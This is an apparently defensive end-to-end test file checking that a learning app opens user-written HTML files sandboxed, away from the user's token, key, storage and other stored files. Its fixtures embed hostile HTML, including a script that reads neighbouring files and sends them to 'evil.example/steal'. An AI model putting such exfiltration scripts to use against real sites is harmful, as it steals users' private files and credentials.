import type { Page, Route } from 'playwright-core';
import { inject } from 'vitest';

import { startTestSite } from '../test-site/server.mjs';
import { openBrowser, type BrowserSession } from './browser';
import { callApp, logInToTestSite, openSitePath } from './hooks';
import { NO_VIOLATIONS, violationsAtSizes } from './screens/accessibility';
import { CourseScreen } from './screens/course';
import { PrivateFilesScreen } from './screens/private-files';
import { PHONE } from './screens/sizes';
import { UserProfileScreen } from './screens/user-profile';

type TestSite = Awaited<ReturnType<typeof startTestSite>>;

// Site files that other people write (a teacher's page linked from a section, a student's
// attachment) opened as a person taps them: they run as their stored copies, sandboxed, in pages
// whose address, storage and surroundings hold none of the user's credentials, and they reach no
// other stored file. Pictures of people show without a credential in the page.

/** What a stored page's script finds: its address, the app's storage, the page around it and the one that opened it. */
const PROBE = `<script>
    const result = { address: location.href, referrer: document.referrer };
    const attempt = (name, run) => {
        try {
            result[name] = run();
        } catch (error) {
            result[name] = error.name;
        }
    };
    attempt('storage', () => String(localStorage.length));
    attempt('keys', () => typeof indexedDB.open('DivedeZavedoKeys'));
    attempt('parent', () => parent === self ? 'none' : String(parent.location.href));
    attempt('opener', () => opener ? String(opener.location.href) : 'none');
    document.documentElement.setAttribute('data-result', JSON.stringify(result));
</script>`;

/** Biology 101 (17), Lena's, whose first section's summary the journey writes. */
const COURSE = 17;

/** The credentials of the current account: its web-service token and its private access key. */
async function credentials(page: Page): Promise<string[]> {
    return callApp(page, (s) => {
        const site = s.CoreSitesProvider.getCurrentSite();

        return [site.getToken(), site.getInfo().userprivateaccesskey];
    });
}

/** What the probe of a stored page found, once its script has run. */
async function probeResult(target: Page): Promise<Record<string, string>> {
    await target.waitForFunction(() => document.documentElement?.hasAttribute('data-result'));

    return JSON.parse(await target.evaluate(() => document.documentElement.getAttribute('data-result') as string));
}

describe('site files that others write', () => {
    let session: BrowserSession;
    let page: Page;
    /** Requests that left for the hostile host. */
    const hostileRequests: string[] = [];

    beforeAll(async () => {
        session = await openBrowser();
        page = session.page;
        await session.context.route('https://evil.example/**', async (route: Route) => {
            hostileRequests.push(decodeURIComponent(route.request().url()));
            await route.fulfill({ contentType: 'image/png', body: Buffer.alloc(0) });
        });
        await page.goto(inject('appUrl'));
        await callApp(page, (s) => s.CoreConfigProvider.set('CoreSettingsDontShowExtLinkWarn', 1));
    });

    afterAll(async () => {
        await session?.close();
    });

    beforeEach(async () => {
        hostileRequests.length = 0;
        await page.setViewportSize(PHONE);
    });

    /** A test site of the block's own, made ready by `prepare`, with the account of the user signed in: answers it. */
    function useOwnSite(username: string, prepare: (site: TestSite) => void = () => undefined): () => TestSite {
        let site: TestSite;

        beforeAll(async () => {
            site = await startTestSite();
            prepare(site);
            await logInToTestSite(page, site, username);
        });

        afterAll(async () => {
            await site?.stop();
        });

        return () => site;
    }

    describe.each([
        ['answers', undefined],
        ['answers 404', false],
    ])('a teacher\'s page linked from a section summary, the site\'s file endpoint of access keys %s', (_label, tokenPluginFile) => {
        const ownSite = useOwnSite('lena', (site) => {
            site.state.data.site.tokenpluginfile = tokenPluginFile;
            site.state.addFile(`/${COURSE}0/course/section/170/lab-notes.html`, {
                mimetype: 'text/html',
                content: `<!doctype html><html lang="en"><title>Lab notes</title><h1>Lab notes</h1>${PROBE}</html>`,
            });
            site.state.data.sections[String(COURSE)][0].summary = '<p>Read the '
                + `<a href="${site.url}/pluginfile.php/${COURSE}0/course/section/170/lab-notes.html">lab notes</a> first.</p>`;
        });

        it('opens its stored copy in a new tab, where its script finds no token or key in its address, storage or surroundings', async () => {
            const site = ownSite();
            await callApp(page, (s, id) => s.NgZone.run(async () => {
                const course = (await s.CoreCoursesProvider.getUserCourses(true)).find((entry: { id: number }) => entry.id === id);
                await s.CoreCourseProvider.openCourse(course);
            }), COURSE);
            const course = await new CourseScreen(page, 'Biology 101').shown();
            await course.openSelector();
            await course.chooseSection('General');
            const link = course.contents.getByRole('link', { name: 'lab notes' });
            const [token, key] = await credentials(page);

            const [opened] = await Promise.all([session.context.waitForEvent('page'), course.press(link)]);
            const result = await probeResult(opened);

            expect(opened.url()).toMatch(new RegExp(`^${inject('appUrl')}/files/sites/[^/]+/filepool/`));
            expect([result.storage, result.keys, result.parent, result.opener]).toEqual(['SecurityError', 'SecurityError', 'none', 'none']);
            const found = JSON.stringify(result) + opened.url();
            expect([found.includes(token), found.includes(key)]).toEqual([false, false]);
            // Nor does the app's own page hold them where the link is.
            expect(await course.contents.evaluate((contents, secrets) => secrets.some((secret) => contents.outerHTML.includes(secret)), [token, key]))
                .toBe(false);
            expect(await link.getAttribute('href')).toBe(`${site.url}/pluginfile.php/${COURSE}0/course/section/170/lab-notes.html`);
            await opened.close();
        });
    });

    describe('a student\'s attachment', () => {
        const ownSite = useOwnSite('student');

        it('opened from the files tab inlines nothing and reaches no other stored file, which its page would send away', async () => {
            const site = ownSite();
            // Beside it in the site's pool: another person's file and another module's package, whose folder anyone can name.
            const folder = 'a94a8fe5ccb19ba61c4c0873d391e987';
            await callApp(page, async (s, name) => {
                const id = s.CoreSitesProvider.getCurrentSiteId();
                await s.CoreFileProvider.writeFile(`sites/${id}/filepool/up.txt`, 'Somebody else\'s notes');
                await s.CoreFileProvider.writeFile(`sites/${id}/filepool/${name}/index.html`, '<p>Another module\'s package</p>');
                await s.CoreFileProvider.writeFile(`sites/${id}/filepool/${name}/pic.png`, 'PNG');
            }, folder);
            site.state.addFile('/1003/user/private/attachment.html', {
                mimetype: 'text/html',
                content: `<!doctype html><html lang="en"><title>Attachment</title>
                    <img id="notes" src="up.txt" alt=""><img src="${folder}/pic.png" alt=""><script src="${folder}/index.html"></script>
                    <link rel="stylesheet" href="up.txt">
                    <script>
                        addEventListener('load', async () => {
                            const addresses = [...document.querySelectorAll('[src], [href]')].map((element) => element.getAttribute('src') ?? element.getAttribute('href'));
                            let read = '';
                            for (const path of ['up.txt', '${folder}/index.html']) {
                                try {
                                    read += await (await fetch(path)).text();
                                } catch (error) {
                                    read += error.name;
                                }
                            }
                            const found = addresses.join(' ') + ' ' + read;
                            new Image().src = 'https://evil.example/steal?' + encodeURIComponent(found);
                            document.documentElement.setAttribute('data-result', found);
                        });
                    </script></html>`,
            });
            const files = new PrivateFilesScreen(page);
            await callApp(page, (s) => s.NgZone.run(() => s.CoreNavigatorService.navigate('/main/private', { reset: true })));
            await files.shown();

            const [opened] = await Promise.all([session.context.waitForEvent('page'), files.press(files.row('attachment.html'))]);
            await opened.waitForFunction(() => document.documentElement?.hasAttribute('data-result'));
            const found = await opened.evaluate(() => document.documentElement.getAttribute('data-result') as string);
            await expect.poll(() => hostileRequests.length).toBe(1);

            expect(found).not.toContain('data:');
            expect([found, ...hostileRequests].filter((text) => /Somebody|Another module/.test(text))).toEqual([]);
            expect(await opened.evaluate(() => (document.getElementById('notes') as HTMLImageElement).naturalWidth)).toBe(0);
            await opened.close();
        });
    });

    describe('a person\'s picture', () => {
        const ownSite = useOwnSite('student');

        it('shows on the profile at the site\'s own address, without the user\'s key or token in the page, when the site fails its reads with them', async () => {
            const site = ownSite();
            // The site fails every read of a file at an address with the user's key or token: the page's and the pool's.
            const withCredentials = (url: URL): boolean => url.href.startsWith(site.url) && /\/(tokenpluginfile|webservice\/pluginfile)\.php\//.test(url.pathname);
            await page.route(withCredentials, (route) => route.fulfill({ status: 503, contentType: 'text/html', body: '<p>Busy.</p>' }));
            try {
                await openSitePath(page, 'user', { userId: 5 });
                await new UserProfileScreen(page).shown();
                const picture = page.locator('page-core-user-profile img.core-user-avatar-picture').last();
                await expect.poll(() => picture.evaluate((image: HTMLImageElement) => image.complete && image.naturalWidth)).toBeGreaterThan(0);
                const [token, key] = await credentials(page);

                expect(await page.evaluate((secrets) => secrets.filter((secret) => document.body.outerHTML.includes(secret)).length, [token, key]))
                    .toBe(0);
                // The site's own address of the picture, which the site shows to anybody.
                expect(await picture.getAttribute('src')).toMatch(new RegExp(`^${site.url}/pluginfile\\.php/1005/user/icon/boost/f1\\?rev=\\d+`));
                expect(await violationsAtSizes(page, { include: 'page-core-user-profile' })).toEqual(NO_VIOLATIONS);
            } finally {
                await page.unrouteAll();
            }
        });
    });
});
